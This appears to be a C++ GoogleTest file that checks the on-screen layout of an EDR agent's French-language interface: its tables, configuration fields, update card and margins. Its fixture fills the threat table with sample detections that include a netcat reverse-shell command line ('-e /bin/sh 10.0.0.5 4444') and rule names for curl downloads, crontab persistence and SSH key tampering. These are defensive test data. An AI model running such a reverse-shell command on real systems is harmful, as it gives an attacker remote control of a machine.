// The page's layout in the program's own 1100 x 750 window, measured as a user
// sees it (getBoundingClientRect): the tables fit their area, the
// configuration fields keep their width and line up, the update card holds a
// long status, and the content area keeps its space on every side.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "common/text/sha256_hex.hpp"
#include "tests/page/fixtures/command_answers.hpp"
#include "tests/page/fixtures/page_steps.hpp"
#include "tests/page/support/page_harness.hpp"

namespace quorel {
namespace {

using testing::CommandAnswers;
using testing::eval;
using testing::js_string;
using testing::PageHarness;
using testing::PageOptions;
using testing::TempRoot;

constexpr const char* kPassword = "Adm1n!";

// Functions installed in the page: `__until` waits for a condition,
// `__oneLine` tells whether an element's content takes one line, `__cut`
// whether a cell's content is wider than the cell's room, `__fits`
// lists what does not fit a table's area and `__gaps` gives the content
// area's space around the screen shown.
constexpr const char* kMeasures = R"JS(
window.__until = async (done) => {
  for (let i = 0; i < 1500 && !done(); ++i) await new Promise((r) => setTimeout(r, 20));
  if (!done()) throw new Error('timed out');
};
window.__oneLine = (el) => {
  const s = getComputedStyle(el);
  const inner = el.clientHeight - parseFloat(s.paddingTop) - parseFloat(s.paddingBottom);
  return inner < 1.6 * parseFloat(s.fontSize);
};
window.__cut = (cell) => {
  const s = getComputedStyle(cell), range = document.createRange();
  range.selectNodeContents(cell);
  const room = cell.clientWidth - parseFloat(s.paddingLeft) - parseFloat(s.paddingRight);
  return range.getBoundingClientRect().width > room + 0.5;
};
window.__fits = (id, wholeColumns) => {
  const table = byId(id), wrap = table.parentElement;
  const w = wrap.getBoundingClientRect();
  const right = w.left + wrap.clientLeft + wrap.clientWidth;
  const faults = [];
  if (wrap.scrollWidth > wrap.clientWidth) faults.push('scrolls sideways ' + wrap.scrollWidth + ' > ' + wrap.clientWidth);
  for (const row of table.rows) {
    Array.from(row.cells).forEach((cell, i) => {
      const where = (row.parentElement.tagName === 'THEAD' ? 'heading ' : 'row ' + row.sectionRowIndex + ' ') + i;
      const r = cell.getBoundingClientRect();
      if (r.right > right + 0.5) faults.push(where + ' ends at ' + r.right + ' past ' + right);
      if (!__oneLine(cell)) faults.push(where + ' takes more than one line');
      const whole = row.parentElement.tagName === 'THEAD' || wholeColumns.includes(i);
      if (whole && __cut(cell)) faults.push(where + ' is cut: ' + cell.textContent);
    });
  }
  return faults;
};
window.__gaps = () => {
  const content = document.querySelector('.content'), page = document.querySelector('.page.active');
  const c = content.getBoundingClientRect();
  const inner = {left: c.left + content.clientLeft, top: c.top + content.clientTop};
  inner.right = inner.left + content.clientWidth;
  inner.bottom = inner.top + content.clientHeight;
  const clipped = (e) => {
    for (let a = e.parentElement; a && a !== page; a = a.parentElement)
      if (getComputedStyle(a).overflowY !== 'visible') return true;
    return false;
  };
  content.scrollTop = 0;
  const top = document.querySelector('.header').getBoundingClientRect().top - inner.top;
  content.scrollTop = content.scrollHeight;
  let bottom = page.getBoundingClientRect().bottom;
  for (const e of page.querySelectorAll('*')) {
    if (e.getClientRects().length === 0 || clipped(e)) continue;
    bottom = Math.max(bottom, e.getBoundingClientRect().bottom);
  }
  const p = page.getBoundingClientRect();
  const round = (x) => Math.round(x * 2) / 2;
  return {top: round(top), left: round(p.left - inner.left), right: round(inner.right - p.right),
          bottom: round(inner.bottom - bottom), scrolls: content.scrollHeight > content.clientHeight};
};
return true;
)JS";

// A threat as the agent writes it, with an ordinary rule name and program.
Json threat(const std::string& rule, const std::string& severity, const std::string& engine,
            const std::string& process) {
  return Json{{"@timestamp", "2026-03-01T08:59:00Z"},
              {"rule.name", rule},
              {"rule.severity", severity},
              {"rule.engine", engine},
              {"event.category", "process_creation"},
              {"process.executable", process},
              {"process.command_line", process + " -e /bin/sh 10.0.0.5 4444"}};
}

Json log(int event_id, int level, const std::string& provider) {
  return Json{{"timestamp", "2026-03-01T09:12:59Z"},
              {"log_name", "journald"},
              {"event_id", event_id},
              {"provider_name", provider},
              {"level", level},
              {"machine_name", "poste-compta-07.corp.example.fr"},
              {"record_id", event_id}};
}

// A machine with a day of ordinary agent output, a configuration behind the
// administrator password, three services (one stopped) and a long
// diagnostic report; the server commands are answered by each test.
struct LayoutRoot {
  TempRoot root;
  std::filesystem::path data = root.path() / "var/agent";
  CommandAnswers answers{root};

  LayoutRoot() {
    root.write(
        "etc/quorel/config.toml",
        "[agent]\nname = \"poste-compta-07\"\ndata_dir = \"" + data.string() +
            "\"\nadmin_password_hash = \"" + sha256_hex(kPassword) +
            "\"\n\n[sender]\nserver_url = \"https://edr.example.com/api/edr\"\napi_key = \"edr_4f9a2c\"\n");
    root.stand_in("systemctl", "[ \"$3\" != quorel-sender ]\n");
    std::string threats, logs;
    const struct {
      const char* rule;
      const char* severity;
      const char* engine;
      const char* process;
    } kinds[] = {
        {"Netcat Reverse Shell Execution", "critical", "sigma", "/usr/bin/nc.openbsd"},
        {"Suspicious Curl Download To Tmp", "high", "sigma", "/usr/bin/curl"},
        {"Crontab Persistence Modification", "medium", "sigma", "/usr/bin/crontab"},
        {"SSH Authorized Keys Tampering", "low", "yara", "/usr/bin/vim.basic"},
    };
    for (int i = 0; i < 60; ++i) {
      const auto& k = kinds[i % 4];
      threats += to_compact(threat(k.rule, k.severity, k.engine, k.process)) + "\n";
      logs += to_compact(log(4624 + i, i % 5 + 1, i % 2 ? "systemd-logind.service" : "sshd")) + "\n";
    }
    root.write(data / "threats.jsonl", threats);
    root.write(data / "logs.jsonl", logs);
    std::string report = "=== Diagnostic Quorel EDR ===\n";
    for (int i = 0; i < 80; ++i)
      report += "journal " + std::to_string(i) + ": collecte terminee sans erreur\n";
    answers.value("collecter_diagnostic", report);
    answers.failure("check_update_cmd", "no server");
  }

  PageOptions options() {
    PageOptions o;
    o.root = &root;
    o.handler = answers.handler();
    o.languages = {"fr-FR"};
    return o;
  }
};

// The page in the program's window, with the measures installed.
void prepare(PageHarness& page) {
  ASSERT_EQ(eval(page, "innerWidth + 'x' + innerHeight"), "\"1100x750\"");
  ASSERT_TRUE(page.run(kMeasures));
}

void open_config_form(PageHarness& page) {
  ASSERT_TRUE(page.click("[data-page='config']"));
  ASSERT_TRUE(
      page.run("byId('config-password').value = " + js_string(kPassword) + "; await unlockConfig();"));
  ASSERT_TRUE(page.wait_until("byId('cfg-server-url').value !== ''"));
}

TEST(PageLayout, TableColumnsShareTheAreaAndEveryCellKeepsToOneLine) {
  LayoutRoot machine;
  PageHarness page(machine.options());
  prepare(page);
  const struct {
    const char* screen;
    const char* table;
    const char* whole;  // the columns that must show their texts whole
  } tables[] = {
      {"threats", "threats-table", "[0, 2, 3]"},  // time stamp, severity badge, engine
      {"logs", "logs-table", "[0, 2, 4]"},        // time stamp, event id, level
  };
  for (const auto& t : tables) {
    SCOPED_TRACE(t.table);
    ASSERT_TRUE(page.click(std::string("[data-page='") + t.screen + "']"));
    ASSERT_TRUE(page.wait_until(std::string("byId('") + t.table + "').tBodies[0].rows.length === 50"));
    EXPECT_EQ(eval(page, std::string("__fits('") + t.table + "', " + t.whole + ")"), "[]");
  }
  // The longer texts are whole in the document and cut on the screen: the
  // rule and the program of the newest threat.
  EXPECT_EQ(eval(page,
                 "[1, 5].map((i) => { const c = byId('threats-body').rows[0].cells[i]; "
                 "return c.textContent + (__cut(c) ? ' (cut)' : ''); })"),
            R"x(["SSH Authorized Keys Tampering (cut)","/usr/bin/vim.basic (cut)"])x");
}

TEST(PageLayout, ConfigurationFieldsAre300PxWideAndLineUp) {
  LayoutRoot machine;
  PageHarness page(machine.options());
  prepare(page);
  open_config_form(page);
  // Every text, password, number and list field: width, left and right edges,
  // and whether its label stays clear of it.
  const std::string fields = eval(page, R"JS(Array.from(document.querySelectorAll('#config-form .config-row'))
      .filter((row) => row.querySelector('.config-input, .config-select'))
      .map((row) => {
        const f = row.querySelector('.config-input, .config-select').getBoundingClientRect();
        const l = row.querySelector('label').getBoundingClientRect();
        return [f.width, f.left, f.right, l.right <= f.left].join(' ');
      }))JS");
  const Json rows = Json::parse(fields, nullptr, false);
  ASSERT_TRUE(rows.is_array());
  ASSERT_EQ(rows.size(), 10u);  // the address, the key, 5 numbers, 2 lists, the new password
  for (const auto& row : rows) EXPECT_EQ(row, rows[0]);
  EXPECT_EQ(rows[0].get<std::string>().substr(0, 4), "300 ");
  EXPECT_EQ(rows[0].get<std::string>().substr(rows[0].get<std::string>().size() - 4), "true");
  // The long label of the new password wraps beside its field.
  EXPECT_EQ(eval(page, "__oneLine(document.querySelector('label[for=cfg-admin-password]'))"), "false");
}

TEST(PageLayout, TheUpdateCardHoldsALongStatusWithItsLabelAndButtons) {
  const struct {
    const char* name;
    const char* status;
  } statuses[] = {
      {"digest mismatch",
       "Empreinte SHA-256 differente: attendue "
       "9f2c4e8a1b7d3f6e0a5c9b2d8e4f1a7c3b6d9e2f5a8c1b4d7e0f3a6c9b2e5d8f1a, obtenue "
       "0a1b2c3d4e5f60718293a4b5c6d7e8f90a1b2c3d4e5f60718293a4b5c6d7e8f9"},
      {"long address",
       "Manifeste refuse: https://updates.example.com/api/edr/packages/linux-x86_64/stable/"
       "quorel-agent_2.4.0-1+deb12u3_amd64.deb?signature="
       "aGVsbG8td29ybGQtdGhpcy1pcy1hLWxvbmctdG9rZW4tZm9yLXRoZS11cGRhdGUtbWFuaWZlc3Qtb2YtdGhlLWFnZW50LXNpZ25lZ"
       "C1ieS10aGUtc2VydmVy"},
  };
  for (const auto& s : statuses) {
    SCOPED_TRACE(s.name);
    LayoutRoot machine;
    machine.answers.failure("check_update_cmd", s.status);
    PageHarness page(machine.options());
    prepare(page);
    ASSERT_TRUE(page.click("[data-page='services']"));
    ASSERT_TRUE(page.wait_until("byId('update-status').classList.contains('error')"));
    EXPECT_EQ(page.text("#update-status").value(), s.status);
    const std::string measured = eval(page, R"JS((() => {
      const card = byId('update-section').getBoundingClientRect();
      const label = byId('update-section').querySelector('strong');
      const status = byId('update-status').getBoundingClientRect();
      const actions = byId('update-actions').getBoundingClientRect();
      const inside = (r) => r.left >= card.left && r.right <= card.right && r.top >= card.top && r.bottom <= card.bottom;
      return [
        Array.from(byId('update-actions').querySelectorAll('button')).every(b => inside(b.getBoundingClientRect())),
        __oneLine(label), label.getBoundingClientRect().right <= status.left,
        status.right <= actions.left, inside(status), !__oneLine(byId('update-status'))
      ].join(' ');
    })())JS");
    // Buttons inside the card, the label on one line before the status, the
    // status wrapped inside the card before the buttons.
    EXPECT_EQ(measured, "\"true true true true true true\"");
  }
}

TEST(PageLayout, TheContentAreaKeeps28PxOnEverySide) {
  LayoutRoot machine;
  PageHarness page(machine.options());
  prepare(page);
  const std::string unlock =
      "byId('config-password').value = " + js_string(kPassword) + "; await unlockConfig();";
  const struct {
    std::string screen;
    std::string show;  // statements that bring the screen to the state measured
    bool scrolls;      // whether the screen is longer than the window
  } screens[] = {
      {"dashboard", "await __until(() => byId('dash-services').children.length === 3);", false},
      {"logs", "await __until(() => byId('logs-body').rows.length === 50);", false},
      {"threats",
       "await __until(() => byId('threats-body').rows.length === 50); "
       "document.querySelector('.threat-row').click();",
       false},
      {"services", "await __until(() => byId('sender-status').children.length === 3);", false},
      {"rules", "await __until(() => byId('rules-sigma-count').textContent === '0');", false},
      {"config", unlock + " await __until(() => byId('cfg-server-url').value !== '');", true},
      {"support",
       "await __until(() => byId('support-diagnostic').textContent.length > 1000); "
       "byId('support-voir').click();",
       true},
  };
  for (const auto& s : screens) {
    SCOPED_TRACE(s.screen);
    ASSERT_TRUE(page.click("[data-page='" + s.screen + "']"));
    ASSERT_TRUE(page.run(s.show));
    EXPECT_EQ(eval(page, "__gaps()"),
              std::string(R"({"top":28,"left":28,"right":28,"bottom":28,"scrolls":)") +
                  (s.scrolls ? "true" : "false") + "}");
  }
}

}  // namespace
}  // namespace quorel
